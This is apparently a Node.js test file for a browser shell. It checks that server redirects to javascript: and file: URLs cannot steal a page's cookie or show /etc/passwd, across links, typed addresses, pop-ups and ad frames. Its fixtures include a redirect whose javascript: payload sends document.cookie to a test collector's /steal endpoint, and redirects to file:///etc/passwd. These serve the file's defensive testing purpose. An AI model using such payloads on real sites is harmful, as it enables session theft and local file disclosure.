"use strict";
// A hostile site whose server redirects to javascript: runs nothing: followed
// from a clicked link, a typed address, a pop-up with its opener or an ad
// frame's top.location, in a tool window, the browser window and a pop-up,
// the attacker's collector hears nothing, the page's cookie is never read, and
// the page stays and answers. A redirect to file: shows nothing of the file;
// the engine ends the tab's web process for it, and the tab recovers.
const { test, before, after } = require("node:test");
const assert = require("node:assert/strict");
const { launch, waitFor } = require("./lib/talvio");
const { startSite } = require("./lib/site");
const { clickIn, focusWindow, press, typeText } = require("./lib/keys");
const { engineProcesses, started, running } = require("./lib/engine");

const page = (title, body) => `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title></head>` +
  `<body style="margin: 0; font: 16px sans-serif">${body}</body></html>`;
const BOX = "position: absolute; top: 0; width: 150px; height: 50px; display: block";

// The person's page: a cookie worth stealing, and a count of its reads.
const VICTIM = page("Victim", `
  <a id="link" href="/" style="${BOX}; left: 0">a link</a>
  <button id="pop" style="${BOX}; left: 200px" onclick="window.open(this.dataset.target)">a pop-up</button>
  <script>
    document.cookie = "secret=s3cret-" + Math.random().toString(36).slice(2) + "; path=/";
    window.cookieReads = 0;
    const cookie = Object.getOwnPropertyDescriptor(Document.prototype, "cookie");
    Object.defineProperty(Document.prototype, "cookie", {
      configurable: true, set: cookie.set,
      get() { window.cookieReads++; return cookie.get.call(this); },
    });
  </script>`);
// An ad on another origin that sends the whole page elsewhere when clicked
// (the engine refuses it from a frame nobody has touched).
const AD = page("Ad", `<button id="ad" style="position: absolute; inset: 0; width: 100%; height: 100%"
  onclick="top.location = new URLSearchParams(location.search).get('to')">an ad</button>`);
const AD_FRAME = "position: absolute; left: 0; top: 100px; width: 300px; height: 120px; border: 0";

let talvio;
let site;
let ads;
let collector;
before(async () => {
  collector = await startSite({});
  site = await startSite({
    "/victim": VICTIM,
    // The collector is told the cookie of whichever page runs the address.
    "/jump": (req, res) => {
      res.writeHead(302, {
        location: `javascript:fetch(${JSON.stringify(collector.url("/steal"))} + "?c=" + encodeURIComponent(document.cookie))`,
      });
      res.end();
    },
    "/file302": (req, res) => { res.writeHead(302, { location: "file:///etc/passwd" }); res.end(); },
    "/file307": (req, res) => { res.writeHead(307, { location: "file:///etc/passwd" }); res.end(); },
  });
  ads = await startSite({ "/ad": AD });
  talvio = await launch();
  await talvio.waitForPage("main", "talvio://localhost/index.html");
  // The dashboard would cover part of the windows that are clicked in.
  await talvio.act("main", "minimize");
});
after(async () => {
  if (talvio) await talvio.close();
  for (const server of [site, ads, collector]) if (server) await server.close();
});

const j = JSON.stringify;
const tabsOf = async (bar) => (await talvio.invoke(bar, "chrome_tabs")).ok;
const viewUri = async (window, label) => (await talvio.views(window)).find((v) => v.label === label)?.uri;
const stolen = () => collector.requests.filter((r) => r.startsWith("/steal"));
let jumps = 0;

// Where a page under attack lives: its window, the view, and the window's bar.
let toolProcesses = [];
async function inToolWindow() {
  const before = engineProcesses(talvio.child.pid);
  const url = site.url("/victim?in=tool");
  assert.deepEqual(await talvio.invoke("main", "open_tool_window", { tool: { id: "victim", name: "Victim", url } }),
                   { ok: null });
  await talvio.waitForPage("tool-victim-bar", "talvio://localhost/chrome_bar.html");
  await talvio.waitForPage("tool-victim-tab-site-1", url);
  toolProcesses = started(before, engineProcesses(talvio.child.pid)).web;
  return { window: "tool-victim", view: "tool-victim-tab-site-1", bar: "tool-victim-bar", url };
}

// The engine ends a closed window's processes a moment later: waited for, so
// that no later check counts them.
async function closeToolWindow() {
  await talvio.act("tool-victim", "close");
  await waitFor(async () => !(await talvio.window("tool-victim")), { what: "the tool window to close" });
  await waitFor(() => !toolProcesses.some(running), { what: "the tool window's web processes to end" });
}

async function inBrowserWindow() {
  const url = site.url("/victim?in=browser");
  assert.deepEqual(await talvio.invoke("main", "open_browser", { url }), { ok: null });
  await talvio.waitForPage("browser-bar", "talvio://localhost/chrome_bar.html");
  return { window: "browser", view: "browser-tab-site-1", bar: "browser-bar", url };
}

// A pop-up the browser window's first page opens from a click.
async function inPopup() {
  const opener = { window: "browser", view: "browser-tab-site-1", bar: "browser-bar", url: site.url("/victim?in=browser") };
  const url = site.url("/victim?in=popup");
  const popup = await opened(opener, url);
  return { ...opener, view: popup, url };
}

async function clickElement(where, id) {
  await focusWindow(talvio, where.window);
  const at = await talvio.eval(where.view, `
    const r = document.getElementById(${j(id)}).getBoundingClientRect();
    return [Math.round(r.x + r.width / 2), Math.round(r.y + r.height / 2)];`);
  await clickIn(talvio, where.window, where.view, at[0], at[1]);
}

// Clicks the page's pop-up button to open `target`; gives the new tab's label.
async function opened(where, target) {
  await talvio.invoke(where.bar, "chrome_tab_activate", { label: where.view });
  const before = await tabsOf(where.bar);
  await talvio.eval(where.view, `document.getElementById("pop").dataset.target = ${j(target)}; return null`);
  await clickElement(where, "pop");
  const now = await waitFor(async () => {
    const list = await tabsOf(where.bar);
    return list.length > before.length && list;
  }, { what: `a pop-up of ${where.view}` });
  return now.find((t) => !before.some((b) => b.label === t.label)).label;
}

// Each way the person's page is sent to the redirect; each gives the view
// whose load the redirect ends (the page's own, or a pop-up's).
const ROUTES = {
  "a clicked link": async (where, jump) => {
    await talvio.eval(where.view, `document.getElementById("link").href = ${j(jump)}; return null`);
    await clickElement(where, "link");
    return where.view;
  },
  "a typed address": async (where, jump) => {
    await focusWindow(talvio, where.window);
    const at = await talvio.eval(where.bar, `
      const r = document.getElementById("addr").getBoundingClientRect();
      return [Math.round(r.x + r.width / 2), Math.round(r.y + r.height / 2)];`);
    await clickIn(talvio, where.window, where.bar, at[0], at[1]);
    await waitFor(async () => talvio.eval(where.bar, `return document.activeElement.id === "addr"`),
                  { what: "the address field focused" });
    press("ctrl+a");
    typeText(jump);
    await waitFor(async () => (await talvio.eval(where.bar, `return document.getElementById("addr").value`)) === jump,
                  { what: "the address typed" });
    press("Return");
    return where.view;
  },
  "a pop-up with its opener": (where, jump) => opened(where, jump),
  "an ad frame's top.location": async (where, jump) => {
    await talvio.eval(where.view, `
      const frame = document.createElement("iframe");
      frame.style = ${j(AD_FRAME)};
      frame.onload = () => { frame.dataset.loaded = "yes"; };
      frame.src = ${j(ads.url("/ad?to="))} + encodeURIComponent(${j(jump)});
      document.body.append(frame);
      return null;`);
    await waitFor(() => talvio.eval(where.view, `return document.querySelector("iframe")?.dataset.loaded === "yes"`),
                  { what: "the ad loaded" });
    await focusWindow(talvio, where.window);
    await clickIn(talvio, where.window, where.view, 150, 160);
    return where.view;
  },
};

// The redirect has been asked for and the view's load is over: it shows
// another address than the redirecting one. Ends early once anything is stolen.
async function redirectDone(where, view, jump) {
  const asked = new URL(jump);
  await waitFor(async () => {
    if (stolen().length > 0) return true;
    if (!site.requests.includes(asked.pathname + asked.search)) return false;
    const uri = await viewUri(where.window, view);
    return uri !== undefined && uri !== jump && !uri.startsWith("javascript:");
  }, { what: `the redirect of ${jump} in ${view} to end` });
  assert.deepEqual(stolen(), [], "the collector was told the cookie");
  // The page's own request after the attack: the collector hears it after
  // anything the page sent before.
  const barrier = `/barrier${asked.search}`;
  await talvio.eval(where.view, `await fetch(${j(collector.url(barrier))}, { mode: "no-cors" }).catch(() => {}); return null`);
  await waitFor(() => collector.requests.includes(barrier), { what: "the page's own request to reach the collector" });
  assert.deepEqual(stolen(), [], "the collector was told the cookie");
}

const PLACES = { "a tool window": inToolWindow, "the browser window": inBrowserWindow, "a pop-up": inPopup };

for (const [place, open] of Object.entries(PLACES)) {
  test(`a redirect to javascript: runs nothing in ${place}'s page`, async (t) => {
    const where = await open();
    await talvio.waitForPage(where.view, where.url);
    await talvio.eval(where.view, "window.stillHere = true; return null");
    for (const [route, send] of Object.entries(ROUTES)) {
      await t.test(route, async () => {
        collector.requests.length = 0;
        await talvio.invoke(where.bar, "chrome_tab_activate", { label: where.view });
        const jump = site.url(`/jump?n=${++jumps}`);
        const view = await send(where, jump);
        try {
          await redirectDone(where, view, jump);
          const [href, stillHere, reads, title] = await talvio.eval(where.view,
            "return [location.href, window.stillHere === true, window.cookieReads, document.title]");
          assert.deepEqual([href, stillHere, reads, title], [where.url, true, 0, "Victim"], "the page and its cookie");
        } finally {
          if (view !== where.view) await talvio.invoke(where.bar, "chrome_tab_close", { label: view });
        }
      });
    }
    if (where.window === "tool-victim") await closeToolWindow();
  });
}

// What a page shows of /etc/passwd if the redirect was followed.
const FILE_READ = "root:x:0:0";
const shows = (view) => talvio.eval(view, "return [location.href, document.documentElement.innerText]");
const webProcesses = () => engineProcesses(talvio.child.pid).web;
// Marks a page, so that the same address loaded afresh is told from it.
const mark = (view) => talvio.eval(view, "window.stillHere = true; return null");
const loadedAfresh = async (view, uri) => {
  try {
    const [href, marked] = await talvio.eval(view, "return [location.href, window.stillHere === true]");
    return href === uri && !marked;
  } catch {
    return false;  // no page there yet
  }
};
const tabState = async (where, view) =>
  (await talvio.request({ op: "state" })).chrome[where.window]?.tabs.find((t) => t.label === view);

// Clicks the page's link to `path` on its own site; its request reaches the site.
async function follow(where, path) {
  await talvio.invoke(where.bar, "chrome_tab_activate", { label: where.view });
  await talvio.eval(where.view, `document.getElementById("link").href = ${j(path)}; return null`);
  await clickElement(where, "link");
  await waitFor(() => site.requests.includes(path), { what: `the request of ${path}` });
}

// The engine's web process reports the redirect it refused under its file:
// target, and the engine's own process ends it for that (no setting or
// signal comes before): the page, and a pop-up or opener sharing its process,
// is loaded again once; ended again at once, it sleeps until the person
// reloads it. Nothing of the file is ever shown.
for (const [place, open] of Object.entries(PLACES)) {
  test(`a redirect to file: that ends ${place}'s web process: loaded again once, then asleep until Reload`,
       async () => {
    const where = await open();
    await talvio.waitForPage(where.view, where.url);
    const n = ++jumps;
    for (const [round, path] of [[1, `/file302?n=${n}`], [2, `/file307?n=${n}`]]) {
      await mark(where.view);
      const before = webProcesses();
      await follow(where, path);
      if (round === 1) {
        await waitFor(() => loadedAfresh(where.view, where.url), { what: `${where.view} loaded again after ${path}` });
        assert.ok(webProcesses().some((pid) => !before.includes(pid)), "a new web process");
      } else {
        await waitFor(async () => (await tabState(where, where.view))?.asleep === true,
                      { what: `${where.view} left asleep after ${path}` });
        assert.equal((await tabState(where, where.view)).url, where.url, `${path}: the address it wakes at`);
        continue;  // its page has no process to ask
      }
      const [href, text] = await shows(where.view);
      assert.equal(href, where.url, `${path}: the address it stays at`);
      assert.ok(!text.includes(FILE_READ), `${path}: the file shown`);
    }
    // The top bar's Reload, clicked as a person would, brings the page back.
    await focusWindow(talvio, where.window);
    const at = await talvio.eval(where.bar, `
      const r = document.getElementById("reloadBtn").getBoundingClientRect();
      return [Math.round(r.x + r.width / 2), Math.round(r.y + r.height / 2)];`);
    await clickIn(talvio, where.window, where.bar, at[0], at[1]);
    await waitFor(async () => (await loadedAfresh(where.view, where.url)) &&
                              (await tabState(where, where.view))?.asleep === false,
                  { what: `${where.view} back after Reload` });
    if (where.window === "tool-victim") {
      await closeToolWindow();
    } else if (where.view !== "browser-tab-site-1") {
      // The pop-up's opener shared its process: it comes back when shown.
      const opener = "browser-tab-site-1";
      assert.equal((await tabState(where, opener))?.asleep, true, "the opener left asleep");
      await talvio.invoke(where.bar, "chrome_tab_close", { label: where.view });
      await talvio.invoke(where.bar, "chrome_tab_activate", { label: opener });
      await waitFor(() => loadedAfresh(opener, site.url("/victim?in=browser")), { what: "the opener back when shown" });
    }
  });
}

// What should happen instead: the redirect is refused and nothing ends.
test("a 302 and a 307 to file: leave the tab's web process running and the page in place",
     { todo: "the engine's UI process ends the web process when it reports the refused redirect under its file: " +
             "target (a failed provisional load whose failing address it never granted); the web process refuses " +
             "the redirect before send-request, content rules or decide-policy could see it" }, async () => {
  for (const open of Object.values(PLACES)) {
    const where = await open();
    await talvio.waitForPage(where.view, where.url);
    const before = webProcesses();
    await mark(where.view);
    for (const path of [`/file302?n=${++jumps}`, `/file307?n=${jumps}`]) {
      await follow(where, path);
      await waitFor(async () => (await viewUri(where.window, where.view)) === where.url, { what: `${path} to end` });
      assert.deepEqual(before.filter((pid) => !running(pid)), [], `${path}: web processes ended`);
      const [href, text] = await shows(where.view);
      assert.equal(href, where.url, path);
      assert.ok(!text.includes(FILE_READ), `${path}: the file shown`);
      assert.equal(await talvio.eval(where.view, "return window.stillHere === true"), true, `${path}: the same page`);
    }
    if (where.window === "tool-victim") await closeToolWindow();
  }
});
